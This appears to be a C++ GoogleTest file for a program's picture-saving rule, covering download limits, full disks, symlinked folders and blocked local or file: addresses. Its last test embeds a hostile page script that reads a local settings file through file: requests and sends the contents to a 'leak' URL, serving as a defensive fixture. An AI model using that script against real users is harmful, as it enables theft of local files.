// SAVE PICTURES against a small HTTP server on 127.0.0.1 run by the test.

#include "cells/picture_saving.h"
#include "cells/rules_engine.h"
#include "platform/browser/current_page.h"
#include "platform/browser/page_document.h"
#include "platform/browser/page_loader.h"
#include "platform/page_network/address_judge.h"
#include "support/mounted_folder.h"
#include "support/scripted_dialogs.h"
#include "support/wait_for.h"

#include <gtest/gtest.h>

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QHash>
#include <QHostAddress>
#include <QImage>
#include <QTcpServer>
#include <QTcpSocket>
#include <QSet>
#include <QTemporaryDir>
#include <QTimer>

#include <functional>
#include <sys/stat.h>

namespace ff {
namespace {

using test::ScriptedDialogs;

// Answers GET /<name> with the bytes filed under that name, else 404; a
// name ending in .jpg or .png is sent as a picture, any other as a page.
// Keeps the path of every request.
class PictureServer {
public:
    explicit PictureServer(QHash<QString, QByteArray> files) : files_(std::move(files))
    {
        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* s = server_.nextPendingConnection())
                QObject::connect(s, &QTcpSocket::readyRead, s, [this, s] { answer(s); });
        });
        server_.listen(QHostAddress::LocalHost);
        // It stands in for a listing site, which a local page may reach.
        TakeServerAsSite(QUrl(url(QString())));
    }
    ~PictureServer() { TakeServerAsSite(QUrl(url(QString())), false); }
    QString url(const QString& path) const
    {
        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server_.serverPort()).arg(path);
    }
    bool listening() const { return server_.isListening(); }
    QStringList requests;
    QHash<QString, QString> redirects; // path -> the address it is sent on to
    QSet<QString> drips;               // pictures sent a byte at a time, never to the end

private:
    void answer(QTcpSocket* s)
    {
        // Each connection's request on its own: pictures are asked for
        // several at once.
        const QByteArray request = s->property("request").toByteArray() + s->readAll();
        s->setProperty("request", request);
        if (!request.contains("\r\n\r\n"))
            return;
        const QString path = QString::fromLatin1(request.split(' ').value(1)).mid(1);
        s->setProperty("request", QByteArray());
        requests << path;
        if (redirects.contains(path)) {
            s->write("HTTP/1.1 302 Found\r\nLocation: " + redirects.value(path).toUtf8() +
                     "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
            s->disconnectFromHost();
            return;
        }
        if (drips.contains(path)) {
            s->write("HTTP/1.1 200 OK\r\nContent-Type: image/jpeg\r\nContent-Length: 100000\r\n\r\n");
            auto* drip = new QTimer(s);
            QObject::connect(drip, &QTimer::timeout, s, [s] { s->write("x"); });
            drip->start(50);
            return;
        }
        const bool known = files_.contains(path);
        const QByteArray body = known ? files_.value(path) : QByteArray("missing");
        const QByteArray type = path.endsWith(QLatin1String(".png")) ? "image/png"
                                : path.endsWith(QLatin1String(".jpg")) ? "image/jpeg"
                                                                       : "text/html";
        s->write((known ? "HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\n" : "HTTP/1.1 404 Not Found\r\n") +
                 QByteArray("Content-Length: ") + QByteArray::number(body.size()) +
                 "\r\nConnection: close\r\n\r\n" + body);
        s->disconnectFromHost();
    }

    QTcpServer server_;
    QHash<QString, QByteArray> files_;
};

class PictureSaving : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(root.isValid());
        oldRoot = qgetenv("FFERRY_ROOT");
        qputenv("FFERRY_ROOT", root.path().toUtf8());
        QDir(root.path()).mkpath(QStringLiteral("Windows"));
        pictures = root.filePath(QStringLiteral("pics"));
        QDir().mkpath(pictures);
        ResetBrowserGlobals();
    }
    void TearDown() override
    {
        ResetBrowserGlobals();
        qputenv("FFERRY_ROOT", oldRoot);
    }
    void SetCaptureDir(const QString& folder)
    {
        QFile ini(root.filePath(QStringLiteral("Windows/ZOLT700.INI")));
        ASSERT_TRUE(ini.open(QIODevice::WriteOnly));
        ini.write("[DIRECTORIES]\r\ncapturedir=" + folder.toUtf8() + "\r\n");
    }
    void WriteFile(const QString& name, const QByteArray& bytes)
    {
        QFile f(QDir(pictures).filePath(name));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    }
    QByteArray ReadFile(const QString& name)
    {
        QFile f(QDir(pictures).filePath(name));
        return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<absent>");
    }
    // A page whose images have these src attributes.
    void ShowPage(const QString& url, const QStringList& sources)
    {
        auto doc = std::make_shared<PageDocument>();
        PageNode* html = doc->addElement(nullptr, QStringLiteral("html"));
        PageNode* body = doc->addElement(html, QStringLiteral("body"));
        for (const QString& src : sources)
            doc->addElement(body, QStringLiteral("img"), {{QStringLiteral("src"), src}});
        doc->setDocumentInfo(url, QStringLiteral("Listing"));
        doc->finish();
        CurrentPage().doc = doc;
    }
    QString SaveRule() const
    {
        return ApplyRule(QString(), QStringLiteral("keep me"), QString(), QStringLiteral("SAVE PICTURES"),
                         QStringLiteral("FUNCTION"), QString(), QString(), QString(), QString(),
                         QStringLiteral("DATACELL"), RuleOwner{});
    }

    QTemporaryDir root;
    QByteArray oldRoot;
    QString pictures;
    ScriptedDialogs dialogs;
};

TEST_F(PictureSaving, NewPicturesTakeTheFirstFreeNumbersAndOldOnesStay)
{
    PictureServer server({{QStringLiteral("a.jpg"), QByteArray("AAAA")}, {QStringLiteral("b.png"), QByteArray("BB")}});
    ASSERT_TRUE(server.listening());
    SetCaptureDir(pictures);
    WriteFile(QStringLiteral(" 1.jpg"), "old one");
    WriteFile(QStringLiteral(" 2.jpg"), "old two");
    // A relative address, a file: address (refused), a missing picture and an absolute one.
    ShowPage(server.url(QStringLiteral("listing/page.htm")),
             {QStringLiteral("/a.jpg"), QStringLiteral("file:///etc/hostname"), QStringLiteral("/nothing.jpg"),
              server.url(QStringLiteral("b.png"))});

    EXPECT_EQ(SaveRule(), QStringLiteral("keep me"));

    EXPECT_EQ(ReadFile(QStringLiteral(" 1.jpg")), QByteArray("old one"));
    EXPECT_EQ(ReadFile(QStringLiteral(" 2.jpg")), QByteArray("old two"));
    EXPECT_EQ(ReadFile(QStringLiteral(" 3.jpg")), QByteArray("AAAA"));
    EXPECT_EQ(ReadFile(QStringLiteral(" 4.jpg")), QByteArray("BB"));
    EXPECT_EQ(QDir(pictures).entryList(QDir::Files).size(), 4);
    EXPECT_TRUE(dialogs.messages().isEmpty());
}

// A page's script may rewrite its pictures' addresses: only answers that are
// pictures, and of a sane size, are saved, and each address once for one
// snapshot of the page however often the rule runs; a new capture saves
// them again.
TEST_F(PictureSaving, OnlyPicturesOfASaneSizeAreSavedOnceEachPerCapture)
{
    PictureServer server({{QStringLiteral("a.jpg"), QByteArray("AAAA")},
                          {QStringLiteral("big.jpg"), QByteArray(kMaxPictureBytes + 1, 'B')},
                          {QStringLiteral("settings.ini"), QByteArray("[DIRECTORIES]")}});
    ASSERT_TRUE(server.listening());
    SetCaptureDir(pictures);
    ShowPage(server.url(QStringLiteral("listing/page.htm")),
             {QStringLiteral("/a.jpg"), QStringLiteral("/settings.ini"), QStringLiteral("/big.jpg"),
              server.url(QStringLiteral("a.jpg"))});

    EXPECT_EQ(SavePictures(), 1);
    EXPECT_EQ(SavePictures(), 0); // the next cell of the same capture
    EXPECT_EQ(QDir(pictures).entryList(QDir::Files), QStringList{QStringLiteral(" 1.jpg")});
    EXPECT_EQ(ReadFile(QStringLiteral(" 1.jpg")), QByteArray("AAAA"));
    EXPECT_EQ(server.requests.count(QStringLiteral("a.jpg")), 1);

    ShowPage(server.url(QStringLiteral("listing/page.htm")), {QStringLiteral("/a.jpg")}); // captured again
    EXPECT_EQ(SavePictures(), 1);
    EXPECT_EQ(ReadFile(QStringLiteral(" 2.jpg")), QByteArray("AAAA"));
}

// A picture folder on a disk that fills: the picture that found no room is
// not kept cut short under its number nor counted, and the run stops there
// saying so and how many it saved.
TEST_F(PictureSaving, OnAFullDiskNoCutPictureIsKeptOrCounted)
{
    test::SmallDisk disk("256k");
    if (!disk.mounted())
        GTEST_SKIP() << "no small file system of its own can be mounted here";
    const QString small = disk.path();
    PictureServer server({{QStringLiteral("front.jpg"), QByteArray(60 * 1024, 'F')},
                          {QStringLiteral("back.jpg"), QByteArray(400 * 1024, 'B')},
                          {QStringLiteral("side.jpg"), QByteArray(10 * 1024, 'S')}});
    ASSERT_TRUE(server.listening());
    SetCaptureDir(small);
    ShowPage(server.url(QStringLiteral("listing/12.htm")),
             {QStringLiteral("/front.jpg"), QStringLiteral("/back.jpg"), QStringLiteral("/side.jpg")});

    EXPECT_EQ(SavePictures(), 1);

    EXPECT_EQ(QDir(small).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral(" 1.jpg")});
    EXPECT_EQ(QFileInfo(small + QStringLiteral("/ 1.jpg")).size(), 60 * 1024);
    ASSERT_EQ(dialogs.messages().size(), 1);
    EXPECT_EQ(dialogs.messages()[0],
              QStringLiteral("SAVE PICTURES stopped: the disk is full, so a picture could not be saved whole and was "
                             "not kept.  1 picture was saved in %1/.")
                  .arg(small));
}

// One run of the rule saves pictures up to a total of bytes and of time: a
// page may name any number of pictures, and a site may send them a byte at
// a time. Past either bound the run stops with a message that says how many
// pictures it saved, and the next cell's run on the same capture adds none.
TEST_F(PictureSaving, ARunStopsAtItsBudgetAndSaysHowManyItSaved)
{
    const PictureRunBudget budget = SavePicturesBudget();
    PictureServer server({{QStringLiteral("a.jpg"), QByteArray(400 * 1024, 'A')},
                          {QStringLiteral("b.jpg"), QByteArray(400 * 1024, 'B')},
                          {QStringLiteral("c.jpg"), QByteArray(400 * 1024, 'C')}});
    server.drips = {QStringLiteral("slow1.jpg"), QStringLiteral("slow2.jpg")};
    ASSERT_TRUE(server.listening());
    SetCaptureDir(pictures);
    const struct {
        const char* why;
        PictureRunBudget budget;
        QStringList sources;
        int saved;
        QString message;
    } cases[] = {
        {"bytes", {qint64(1) << 20, std::chrono::seconds(60)}, {"/a.jpg", "/b.jpg", "/c.jpg"}, 2,
         QStringLiteral("SAVE PICTURES stopped: one run saves at most 1 MB of pictures.  2 pictures were saved in %1/.")},
        // The first pictures drip past the run's time: the one after them,
        // fetched meanwhile as a browser would, is still saved.
        {"time", {qint64(100) << 20, std::chrono::seconds(1)}, {"/slow1.jpg", "/slow2.jpg", "/a.jpg"}, 1,
         QStringLiteral("SAVE PICTURES stopped: one run waits at most 1 seconds for its pictures.  1 picture was "
                        "saved in %1/.")},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.why);
        QDir(pictures).removeRecursively();
        QDir().mkpath(pictures);
        dialogs.clear();
        SavePicturesBudget() = c.budget;
        ShowPage(server.url(QStringLiteral("listing/12.htm")), c.sources);

        EXPECT_EQ(SavePictures(), c.saved);
        EXPECT_EQ(SavePictures(), 0); // the next cell of the same capture

        EXPECT_EQ(QDir(pictures).entryList(QDir::Files).size(), c.saved);
        ASSERT_EQ(dialogs.messages().size(), 1) << dialogs.texts().join(QLatin1Char('|')).toStdString();
        EXPECT_EQ(dialogs.messages()[0], c.message.arg(pictures));
    }
    EXPECT_EQ(server.requests.count(QStringLiteral("a.jpg")), 2); // once a case
    SavePicturesBudget() = budget;
}

TEST_F(PictureSaving, WithoutAPictureFolderSaysSoAndSavesNothing)
{
    PictureServer server({{QStringLiteral("a.jpg"), QByteArray("AAAA")}});
    ShowPage(server.url(QStringLiteral("p.htm")), {QStringLiteral("/a.jpg")});
    EXPECT_EQ(SavePictures(), 0);
    ASSERT_EQ(dialogs.messages().size(), 1);
    EXPECT_TRUE(dialogs.messages().first().contains(QStringLiteral("CaptureDir")));
    EXPECT_TRUE(QDir(pictures).entryList(QDir::Files).isEmpty());
    EXPECT_TRUE(QDir::current().entryList({QStringLiteral(" *.jpg")}, QDir::Files).isEmpty());
}

// A picture folder that is no folder of the program's own: a link below the
// drive root to a folder elsewhere, a file or a FIFO at its name. The run
// says so, naming it, once for the capture; it fetches nothing, writes
// nothing there nor through the link, and leaves it as it was. The same
// page saves its three pictures into a real folder.
TEST_F(PictureSaving, AFolderThatIsNoFolderOfItsOwnIsNamedAndTakesNoPicture)
{
    PictureServer server({{QStringLiteral("a.jpg"), QByteArray("AAAA")},
                          {QStringLiteral("b.jpg"), QByteArray("BB")},
                          {QStringLiteral("c.jpg"), QByteArray("C")}});
    ASSERT_TRUE(server.listening());
    QTemporaryDir elsewhere;
    const QString folder = root.filePath(QStringLiteral("Fieldferry/Pictures"));
    ASSERT_TRUE(QDir().mkpath(QFileInfo(folder).absolutePath()));
    SetCaptureDir(folder);
    const QByteArray name = QFile::encodeName(folder);
    const struct {
        const char* kind;
        std::function<bool()> make;
        mode_t type;
    } cases[] = {
        {"a symbolic link", [&] { return QFile::link(elsewhere.path(), folder); }, S_IFLNK},
        {"a file",
         [&] {
             QFile file(folder);
             return file.open(QIODevice::WriteOnly) && file.write("pictures go in the folder beside\n") > 0;
         },
         S_IFREG},
        {"a FIFO", [&] { return ::mkfifo(name.constData(), 0600) == 0; }, S_IFIFO},
    };
    const QStringList sources{QStringLiteral("/a.jpg"), QStringLiteral("/b.jpg"), QStringLiteral("/c.jpg")};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.kind);
        ASSERT_TRUE(c.make());
        dialogs.clear();
        ShowPage(server.url(QStringLiteral("listing/12.htm")), sources);

        EXPECT_EQ(SavePictures(), 0);
        EXPECT_EQ(SavePictures(), 0); // the next cell of the same capture

        ASSERT_EQ(dialogs.messages().size(), 1) << dialogs.texts().join(QLatin1Char('|')).toStdString();
        EXPECT_TRUE(dialogs.messages()[0].contains(
            QStringLiteral("%1 is %2 that Fieldferry did not make").arg(folder, QLatin1String(c.kind))))
            << dialogs.messages()[0].toStdString();
        EXPECT_TRUE(server.requests.isEmpty()) << server.requests.join(QLatin1Char(' ')).toStdString();
        EXPECT_TRUE(QDir(elsewhere.path()).isEmpty()) << "nothing is written through the link";
        struct stat info {};
        ASSERT_EQ(::lstat(name.constData(), &info), 0);
        EXPECT_EQ(info.st_mode & S_IFMT, c.type) << "it is left as it was";
        EXPECT_TRUE(QFile::remove(folder));
    }
    ASSERT_TRUE(QDir().mkpath(folder));
    dialogs.clear();
    ShowPage(server.url(QStringLiteral("listing/12.htm")), sources);
    EXPECT_EQ(SavePictures(), 3);
    EXPECT_TRUE(dialogs.messages().isEmpty());
}

TEST_F(PictureSaving, OnlyHttpAddressesAreFetched)
{
    const QString target = QDir(pictures).filePath(QStringLiteral(" 1.jpg"));
    for (const char* address : {"file:///etc/hostname", "ftp://127.0.0.1/a.jpg", "not an address", ""})
        EXPECT_FALSE(DownloadFile(QString::fromUtf8(address), target)) << address;
    EXPECT_FALSE(QFile::exists(target));

    SetCaptureDir(pictures);
    ShowPage(QStringLiteral("http://127.0.0.1/"), {});
    EXPECT_EQ(SavePictures(), 0); // a page without pictures
    EXPECT_TRUE(dialogs.messages().isEmpty());
}

// A page names what it likes: neither a picture at this machine's address
// nor a site's picture sent on there by a redirect is fetched, and the
// service there hears nothing.
TEST_F(PictureSaving, NoPictureIsFetchedFromThisMachine)
{
    QTcpServer service; // a service of this machine, no site
    int connections = 0;
    QObject::connect(&service, &QTcpServer::newConnection, [&] {
        while (service.nextPendingConnection())
            ++connections;
    });
    ASSERT_TRUE(service.listen(QHostAddress::LocalHost));
    const QString local = QStringLiteral("http://127.0.0.1:%1/photo.jpg").arg(service.serverPort());
    PictureServer site({});
    ASSERT_TRUE(site.listening());
    site.redirects.insert(QStringLiteral("moved.jpg"), local);

    SetCaptureDir(pictures);
    ShowPage(QStringLiteral("http://www.listings.com/12"),
             {local, QStringLiteral("http://localhost.:%1/photo.jpg").arg(service.serverPort()),
              site.url(QStringLiteral("moved.jpg"))});
    EXPECT_EQ(SavePictures(), 0);
    EXPECT_EQ(site.requests, QStringList{QStringLiteral("moved.jpg")});
    EXPECT_EQ(connections, 0);
    EXPECT_TRUE(QDir(pictures).isEmpty());
}

// A tiny picture that a browser really shows.
QByteArray PngBytes(int width, int height)
{
    QImage image(width, height, QImage::Format_RGB32);
    image.fill(Qt::darkGreen);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// A page handed over from a browser is shown from a local file. Its script
// tries to read the settings file through file: and to send the text out
// through picture addresses and a request of its own; the engine's defaults
// let it. Now it reads nothing and nothing is sent, while the page's own
// pictures and style sheet (saved beside it, and on the site) still show,
// and SAVE PICTURES saves the site's picture once.
TEST_F(PictureSaving, AHandedOverPageReadsNoLocalFileAndSendsNothing)
{
    const QByteArray photo = PngBytes(40, 30);
    PictureServer server({{QStringLiteral("front.png"), photo}});
    ASSERT_TRUE(server.listening());
    QDir(root.path()).mkpath(QStringLiteral("Appraise"));
    const QString settings = root.filePath(QStringLiteral("Appraise/fferry.ini"));
    {
        QFile f(settings);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("[Fieldferry]\r\nOriginal Url=http://www.listings.com/12\r\n");
    }
    const QString pageDir = root.filePath(QStringLiteral("User"));
    QDir(pageDir).mkpath(QStringLiteral("ViewSource_files"));
    const auto write = [&](const QString& name, const QByteArray& bytes) {
        QFile f(QDir(pageDir).filePath(name));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    };
    write(QStringLiteral("ViewSource_files/inside.png"), PngBytes(20, 10));
    write(QStringLiteral("ViewSource_files/site.css"),
          "#facts td.label {\n  width: 123px;\n  color: rgb(0, 0, 255);\n}\n");
    const QByteArray leak = server.url(QStringLiteral("leak")).toUtf8();
    const QByteArray secret = QUrl::fromLocalFile(settings).toEncoded();
    write(QStringLiteral("ViewSource.Htm"), R"(<!DOCTYPE html>
<html>
  <head>
    <title>12 Elm St</title>
    <link rel="stylesheet" href="ViewSource_files/site.css">
  </head>
  <body>
    <table id="facts">
      <tr>
        <td class="label">Price</td>
        <td>$250,000</td>
      </tr>
    </table>
    <img id="inside" src="ViewSource_files/inside.png">
    <img id="front" src=")" + server.url(QStringLiteral("front.png")).toUtf8() + R"(">
    <img id="again" src=")" + server.url(QStringLiteral("front.png")).toUtf8() + R"(">
    <script>
      function send(text) {
        document.body.setAttribute("data-read", text);
        var img = document.createElement("img");
        img.src = ")" + leak + R"(?" + encodeURIComponent(text) + "&x.png";
        document.body.appendChild(img);
        fetch(")" + leak + R"(2?" + encodeURIComponent(text), {mode: "no-cors"}).catch(function () {});
      }
      try {
        var request = new XMLHttpRequest();
        request.open("GET", ")" + secret + R"(", false);
        request.send();
        if (request.responseText) send(request.responseText);
      } catch (e) {}
      var frame = document.createElement("iframe");
      frame.src = ")" + secret + R"(";
      frame.onload = function () {
        try { send(frame.contentDocument.body.innerText); } catch (e) {}
      };
      document.body.appendChild(frame);
      fetch(")" + server.url(QStringLiteral("probe")).toUtf8() + R"(").catch(function () {});
      fetch(")" + secret + R"(").then(function (r) { return r.text(); }).then(send)
        .catch(function () {}).then(function () { window.tried = true; });
    </script>
  </body>
</html>
)");

    PageLoader loader(QSize(1024, 768));
    ASSERT_TRUE(loader.loadFile(QDir(pageDir).filePath(QStringLiteral("ViewSource.Htm"))))
        << loader.lastError().toStdString();
    // The script's own fetch ends after the load; wait for it (bounded).
    test::WaitFor([&] {
        return loader.runScript(QStringLiteral("window.tried === true"), QWebEngineScript::MainWorld) == QVariant(true);
    });
    ASSERT_EQ(loader.runScript(QStringLiteral("window.tried === true"), QWebEngineScript::MainWorld), QVariant(true));
    EXPECT_EQ(loader.runScript(QStringLiteral("document.getElementById('inside').naturalWidth")).toInt(), 20);
    EXPECT_EQ(loader.runScript(QStringLiteral("document.getElementById('front').naturalWidth")).toInt(), 40);
    EXPECT_EQ(loader.runScript(QStringLiteral("getComputedStyle(document.querySelector('td.label')).color"))
                  .toString(),
              QStringLiteral("rgb(0, 0, 255)"));

    const auto doc = loader.snapshot();
    ASSERT_TRUE(doc) << loader.lastError().toStdString();
    ASSERT_TRUE(doc->body());
    EXPECT_TRUE(doc->body()->getAttribute(QStringLiteral("data-read")).isEmpty());

    SetCaptureDir(pictures);
    CurrentPage().doc = doc;
    EXPECT_EQ(SaveRule(), QStringLiteral("keep me"));
    EXPECT_EQ(QDir(pictures).entryList(QDir::Files), QStringList{QStringLiteral(" 1.jpg")});
    EXPECT_EQ(ReadFile(QStringLiteral(" 1.jpg")), photo);
    // The page's picture was fetched by the browser and by the rule; the
    // script's own requests never left.
    for (const QString& path : server.requests)
        EXPECT_EQ(path, QStringLiteral("front.png"));
}

} // namespace
} // namespace ff
